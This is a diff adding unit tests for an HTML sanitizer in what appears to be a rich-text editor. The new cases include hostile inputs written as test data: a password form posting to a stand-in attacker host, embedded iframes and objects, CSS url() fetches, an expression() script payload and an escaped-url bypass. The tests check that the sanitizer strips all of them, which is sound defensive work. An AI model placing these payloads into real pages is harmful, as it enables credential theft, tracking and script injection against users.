@@ -22,6 +22,34 @@ describe('sanitizeHtml', () => {
   });
 
   test.each([
+    ['a fixed overlay', '<div style="position: fixed; inset: 0; z-index: 9999; color: red">x</div>', 'div', 'color: red'],
+    ['a background from another host', '<p style="background-image: url(https://evil.example/t.png); color: #E60000">x</p>', 'p', 'color: #E60000'],
+    ['a colour that fetches', '<span style="background-color: url(https://evil.example/t)">x</span>', 'span', null],
+    ['an old script expression', '<span style="color: expression(alert(1))">x</span>', 'span', null],
+    ['an escaped url', '<span style="color: \\75 rl(https://evil.example)">x</span>', 'span', null],
+    ['sizes and overflow', '<p style="width: 5000px; height: 5000px; overflow: hidden; text-align: center">x</p>', 'p', 'text-align: center'],
+    ['formatting', '<p style="font-weight: bold; font-style: italic; text-decoration: underline; background-color: rgb(255, 255, 0)">x</p>', 'p', 'font-weight: bold; font-style: italic; text-decoration: underline; background-color: rgb(255, 255, 0)'],
+  ])('a style with %s keeps only formatting', (_, html, selector, style) => {
+    expect(parse(html).querySelector(selector)?.getAttribute('style') ?? null).toBe(style);
+  });
+
+  test.each([
+    ['a form with a password', '<form action="https://evil.example/steal"><input type="password" name="p"><button>Gửi</button></form><p>Tin</p>'],
+    ['a select and a text area', '<select><option>a</option></select><textarea>b</textarea>'],
+    ['an embedded page', '<iframe src="https://evil.example"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">'],
+  ])('%s leaves no form control or embedded page', (_, html) => {
+    expect(parse(html).querySelector('form, input, button, select, textarea, iframe, object, embed')).toBeNull();
+  });
+
+  test.each([
+    ['bold, italic, underline and a colour', '<p><strong><em><u><span style="color: #E60000">đỏ</span></u></em></strong></p><p><br></p>'],
+    ['an image that fits its box', '<p>Ảnh <img src="https://files.example/obj_1?a=1&amp;b=2" style="max-width: 100%; object-fit: contain"></p>'],
+    ['an rgb colour', '<p><span style="color: rgb(0, 102, 204)">xanh</span></p>'],
+  ])("the rich-text field's own HTML with %s loads back unchanged", (_, html) => {
+    expect(sanitizeHtml(html)).toBe(html);
+  });
+
+  test.each([
     ['https://cdn.example.vn/a.png', true],
     ['http://cdn.example.vn/a.png', true],
     ['data:image/png;base64,iVBORw0KGgo=', true],
